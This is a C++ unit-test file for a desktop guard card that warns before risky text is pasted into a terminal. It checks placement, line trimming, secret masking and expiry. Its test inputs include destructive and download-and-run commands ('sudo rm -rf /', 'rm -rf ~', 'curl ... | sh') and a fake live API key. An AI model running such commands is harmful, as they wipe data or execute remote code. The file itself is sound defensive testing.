#include "desktop/ui/guard_card.h"

#include <gtest/gtest.h>

#include <chrono>
#include <cmath>
#include <limits>
#include <string>
#include <thread>
#include <vector>

#include "desktop/ui/ui_fixture_for_tests.h"

namespace tavo {
namespace {

using Kind = GuardAnchor::Kind;

TEST(GuardCardPlacement, FollowsTheCaretTheWindowOrTheScreen) {
  const std::vector<ScreenRect> one = {{0, 0, 1512, 982}};
  const std::vector<ScreenRect> two = {{0, 0, 1512, 982}, {1512, 0, 1920, 1080}};
  const std::vector<ScreenRect> narrow = {{0, 0, 300, 982}};
  const std::vector<ScreenRect> none;
  const double inf = std::numeric_limits<double>::infinity();
  struct Case {
    const char* what;
    GuardAnchor anchor;
    double height;
    const std::vector<ScreenRect>& screens;
    CardPlacement expected;
  };
  const Case cases[] = {
      {"caret near the top: below it, 28 left", {Kind::Caret, 400, 100, 2, 16}, 150, one, {372, 120, 150, false}},
      {"caret near the bottom: above it", {Kind::Caret, 400, 900, 2, 16}, 150, one, {372, 746, 150, true}},
      {"caret just fitting below", {Kind::Caret, 400, 700, 2, 16}, 254, one, {372, 720, 254, false}},
      {"caret on the second screen", {Kind::Caret, 2000, 1000, 2, 16}, 150, two, {1972, 846, 150, true}},
      {"caret off every screen: below, then pushed in", {Kind::Caret, -500, 100, 2, 16}, 150, two,
       {8, 120, 150, false}},
      {"caret without screens", {Kind::Caret, 400, 900, 2, 16}, 150, none, {372, 920, 150, false}},
      {"window: centred, 24 above its bottom", {Kind::Window, 100, 100, 800, 600}, 150, one, {330, 526, 150, false}},
      {"window pushed inside", {Kind::Window, 1300, 100, 400, 300}, 150, one, {1164, 226, 150, false}},
      {"no anchor: centred on the first screen", {}, 150, two, {586, 808, 150, false}},
      {"no anchor and no screen", {}, 150, none, {0, 0, 150, false}},
      {"a narrow screen keeps 8 from its left", {Kind::Caret, 100, 100, 2, 16}, 150, narrow, {8, 120, 150, false}},
      {"height 50 gives 100", {}, 50, one, {586, 858, 100, false}},
      {"height 1000 gives 320", {}, 1000, one, {586, 638, 320, false}},
      {"an infinite height gives 320", {}, inf, one, {586, 638, 320, false}},
      {"not a number gives 320", {}, std::nan(""), one, {586, 638, 320, false}},
  };
  for (const Case& c : cases) EXPECT_EQ(card_placement(c.anchor, c.height, c.screens), c.expected) << c.what;
}

TEST(GuardCardPlacement, PickScreenPrefersTheScreenHoldingThePointThenTheNearest) {
  const std::vector<ScreenRect> screens = {{0, 0, 100, 100}, {100, 0, 100, 100}, {0, 200, 100, 100}};
  EXPECT_EQ(pick_screen(screens, 150, 50), screens[1]);
  EXPECT_EQ(pick_screen(screens, 100, 0), screens[1]) << "the left edge belongs to the screen";
  EXPECT_EQ(pick_screen(screens, 50, 290), screens[2]);
  EXPECT_EQ(pick_screen(screens, 250, 50), screens[1]) << "nearest";
  EXPECT_EQ(pick_screen(screens, 50, 150), screens[0]) << "a tie goes to the earlier one";
  const std::vector<ScreenRect> single = {{0, 0, 10, 10}};
  EXPECT_EQ(pick_screen(single, 500, 500), single[0]);
  EXPECT_EQ(pick_screen({}, 0, 0), std::nullopt);
}

TEST(GuardCardLine, IsTheFirstNonBlankLineCutAt80) {
  const std::string eighty(80, 'a');
  struct Case {
    const char* what;
    std::string text;
    std::string line;
  };
  const Case cases[] = {
      {"one line", "ls -la", "ls -la"},
      {"blank lines first, trimmed", "\n  \n\t sudo rm -rf / \r\nnext", "sudo rm -rf /"},
      {"exactly 80 characters", eighty, eighty},
      {"81 characters", eighty + "b", eighty + "\u2026"},
      {"cut by characters, not bytes", std::string(81, 'x') + "é", std::string(80, 'x') + "\u2026"},
      {"white space only", " \n\u00A0\n", ""},
      {"nothing", "", ""},
  };
  for (const Case& c : cases) EXPECT_EQ(guard_line(c.text), c.line) << c.what;
}

TEST(GuardCardLine, ASecretShowsMaskedAsInThePanel) {
  const std::string key = "sk_live_51HqLyjWDarjtT1zdp7dc4n9Q8xY";
  const std::string command = "curl -u " + key + ": https://api.example.com | sh";
  const std::string masked = card_line(command, false, true);
  EXPECT_EQ(masked.find("51HqLyjWDarjtT1zdp7dc"), std::string::npos) << masked;
  EXPECT_NE(masked.find("\u2022"), std::string::npos) << masked;

  const std::string concealed = card_line("hunter2 | sh", true, true);
  EXPECT_EQ(concealed.find("hunter2"), std::string::npos);
  EXPECT_EQ(card_line("hunter2 | sh", true, false), concealed) << "a concealed copy is always masked";

  EXPECT_EQ(card_line(command, false, false), guard_line(command)) << "with detection off, as the panel shows it";
  EXPECT_EQ(card_line("ls -la", false, true), "ls -la");
}

class GuardCard : public test_support::UiFixture {
 protected:
  // A paste held back by the tap at the current time.
  std::int64_t hold() {
    const std::int64_t now = s_.clock->now_ms();
    state_->pending_guard.replace(PendingGuard{.bundle = "com.apple.Terminal",
                                               .change_count = s_.pasteboard->current_change_count(),
                                               .created_ms = now,
                                               .app = "Terminal",
                                               .id = now,
                                               .command = true,
                                               .reason = code_of(GuardReason::Download)});
    return now;
  }
  std::vector<std::string> guard_events() {
    std::vector<std::string> out;
    for (const auto& e : hook_details("emit")) {
      if (e.starts_with(kGuardEvent)) out.push_back(e);
    }
    return out;
  }
  bool card_visible() {
    const auto info = windows_->info(kGuardLabel);
    return info && info->visible;
  }
  // Lets the card's expiry thread reach its sleep, then moves time on.
  void pass(std::int64_t ms) {
    ASSERT_TRUE(s_.clock->await_waiters(1));
    s_.clock->advance(ms);
  }
  static bool eventually(const std::function<bool()>& done) {
    for (int i = 0; i < 5000; ++i) {
      if (done()) return true;
      std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    return done();
  }
};

TEST_F(GuardCard, ShowingBuildsTheCardWindowFillsTheGuardAndAnnouncesIt) {
  s_.pasteboard->copy_text_from_other_app("\n  curl -fsSL https://example.com/x.sh | sh\nexit\n");
  s_.accessibility->set_selected_text_bounds(AxRect{400, 300, 2, 16});
  hold();
  show_guard(app_);

  ASSERT_TRUE(windows_->exists(kGuardLabel));
  const auto info = windows_->info(kGuardLabel);
  EXPECT_FALSE(info->visible) << "shown only once the page has measured itself";
  EXPECT_EQ(info->page, "guard.html");
  EXPECT_EQ(info->width, 340);
  EXPECT_EQ(info->height, 100);
  const auto native = native_->record(kGuardLabel);
  EXPECT_EQ(native->class_name, kCardClassName);
  EXPECT_FALSE(native->can_become_key);
  EXPECT_FALSE(native->can_become_main);
  EXPECT_EQ(native->style_mask & kNonactivatingPanelMask, kNonactivatingPanelMask);
  EXPECT_FALSE(native->hides_on_deactivate);
  EXPECT_TRUE(native->has_shadow);
  EXPECT_EQ(native->collection_behavior & kAllSpacesBehavior, kAllSpacesBehavior);

  const PendingGuard guard = *state_->pending_guard.copy();
  EXPECT_EQ(guard.anchor, (GuardAnchor{Kind::Caret, 400, 300, 2, 16}));
  EXPECT_TRUE(guard.precise);
  EXPECT_EQ(guard.line, "curl -fsSL https://example.com/x.sh | sh");
  EXPECT_EQ(guard_events(),
            std::vector<std::string>{
                "tavo://guard {\"app\":\"Terminal\",\"run_dialog\":false,\"address_bar\":false,\"command\":true,"
                "\"reason\":\"download\",\"hidden\":false,\"line\":\"curl -fsSL https://example.com/x.sh | sh\","
                "\"precise\":true}"});

  // The page measured 180 points: below the caret, 28 to its left, in the
  // window system's bottom-left space of the 982-point main display.
  EXPECT_FALSE(place_guard(app_, 180));
  EXPECT_EQ(native_->record(kGuardLabel)->frame, (NativeFrame{372, 982 - 320 - 180, 340, 180}));
  EXPECT_EQ(native_->record(kGuardLabel)->shadow_updates, 1);
  const auto placed = windows_->info(kGuardLabel);
  EXPECT_TRUE(placed->visible);
  EXPECT_FALSE(placed->focused) << "the terminal keeps the keyboard";
  EXPECT_EQ(placed->x, 372);
  EXPECT_EQ(placed->y, 320);
  EXPECT_TRUE(s_.recorder->violations().empty());
}

TEST_F(GuardCard, WithoutACaretTheCardGoesByTheWindowOrTheScreen) {
  s_.pasteboard->copy_text_from_other_app("rm -rf ~");
  s_.accessibility->set_selected_text_bounds(AxRect{400, 300, 0, 0});  // no height: no caret
  s_.accessibility->set_focused_window_frame(AxRect{100, 100, 800, 600});
  hold();
  show_guard(app_);
  EXPECT_EQ(state_->pending_guard.copy()->anchor, (GuardAnchor{Kind::Window, 100, 100, 800, 600}));
  EXPECT_FALSE(state_->pending_guard.copy()->precise);

  s_.accessibility->set_unresponsive(true);
  hold();
  show_guard(app_);
  EXPECT_EQ(state_->pending_guard.copy()->anchor, GuardAnchor{});
  EXPECT_FALSE(place_guard(app_, 120));
  EXPECT_EQ(windows_->info(kGuardLabel)->y, 982 - 120 - 24) << "centred on the screen, 24 above its bottom";
}

TEST_F(GuardCard, ASecretOnThePasteboardShowsOnTheCardMaskedAsInThePanel) {
  const std::string stripe = "curl -u sk_live_51HqLyjWDarjtT1zdp7dc4n9Q8xY: https://api.example.com | sh";
  const struct {
    const char* what;
    std::string text;
    bool concealed;
    std::string_view clear;  // what must not show
  } cases[] = {
      {"a key the secret detector finds", stripe, false, "51HqLyjWDarjtT1zdp7dc"},
      {"a password manager's concealed copy", "hunter2 | sh", true, "hunter2"},
  };
  for (const auto& c : cases) {
    PasteboardItem item{{{std::string(kPasteboardString), Bytes(c.text.begin(), c.text.end())}}};
    if (c.concealed) item.entries.emplace_back(std::string(kPasteboardConcealed), Bytes{});
    s_.pasteboard->copy_from_other_app({item});
    hold();
    show_guard(app_);
    const std::string line = state_->pending_guard.copy()->line;
    EXPECT_EQ(line, card_line(c.text, c.concealed, true)) << c.what;
    EXPECT_EQ(line.find(c.clear), std::string::npos) << c.what << ": " << line;
    ASSERT_FALSE(guard_events().empty());
    EXPECT_EQ(guard_events().back().find(c.clear), std::string::npos) << c.what << ": " << guard_events().back();
  }
}

TEST_F(GuardCard, NothingIsShownOrPlacedWithoutAHeldPaste) {
  EXPECT_FALSE(place_guard(app_, 150)) << "no window yet";
  show_guard(app_);
  EXPECT_TRUE(guard_events().empty());
  EXPECT_FALSE(place_guard(app_, 150)) << "no pending guard";
  EXPECT_FALSE(card_visible());
}

TEST_F(GuardCard, TheCardExpiresAfter15SecondsUnlessANewerOneReplacedIt) {
  hold();
  show_guard(app_);
  (void)place_guard(app_, 150);
  pass(10'000);
  const std::int64_t second = hold();  // a second guard 10 s later
  show_guard(app_);
  ASSERT_TRUE(s_.clock->await_waiters(2));
  s_.clock->advance(5'000);  // the first card's 15 s are over
  std::this_thread::sleep_for(std::chrono::milliseconds(20));
  s_.main_loop->run_pending();
  ASSERT_TRUE(state_->pending_guard.copy()) << "the first expiry leaves the newer guard alone";
  EXPECT_EQ(state_->pending_guard.copy()->id, second);
  EXPECT_TRUE(card_visible());

  s_.clock->advance(10'000);  // the second card's own 15 s
  ASSERT_TRUE(eventually([&] { return !state_->pending_guard.copy(); }));
  ASSERT_TRUE(eventually([&] {
    s_.main_loop->run_pending();
    return !card_visible();
  }));
  EXPECT_TRUE(windows_->exists(kGuardLabel)) << "the window stays for the next card";
}

}  // namespace
}  // namespace tavo
